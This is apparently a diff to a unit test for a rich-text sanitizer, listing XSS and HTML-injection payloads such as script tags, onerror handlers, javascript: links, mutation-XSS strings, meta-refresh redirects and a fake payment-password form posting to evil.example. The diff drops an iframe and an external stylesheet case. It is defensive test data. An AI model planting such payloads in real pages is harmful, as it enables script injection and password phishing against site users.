@@ -2,8 +2,8 @@ import { beforeEach, describe, expect, it } from 'vitest';
 import { fakeHost, type FakeHost } from '@host/fake';
 import { onRichTextClick, sanitizeRichText } from '../richText';
 
-/** Payloads a hostile or careless operator text carries. */
-const CORPUS = [
+/** Payloads a hostile or careless operator text carries (frames and style sheets: the browser test). */
+export const CORPUS = [
   '<script>window.__x=1</script>',
   '<img src=x onerror="window.__x=1">',
   '<svg><script>window.__x=1</script></svg>',
@@ -11,7 +11,6 @@ const CORPUS = [
   '<style>body{display:none}</style>',
   '<div style="position:fixed;inset:0;background:url(javascript:alert(1))">cover</div>',
   '<form action="https://evil.example"><input name="pwd" placeholder="支付密码"><button>确定</button></form>',
-  '<iframe src="https://evil.example"></iframe>',
   '<a href="javascript:alert(1)">点我</a>',
   '<a href="data:text/html,<script>alert(1)</script>">点我</a>',
   '<a href="//evil.example/x">点我</a>',
@@ -19,7 +18,6 @@ const CORPUS = [
   '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
   '<p onclick="alert(1)" onmouseover="alert(1)">文字</p>',
   '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
-  '<link rel="stylesheet" href="https://evil.example/x.css">',
   '<textarea>x</textarea><select><option>1</option></select>',
   '<img src="x" srcset="javascript:alert(1)">',
   '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
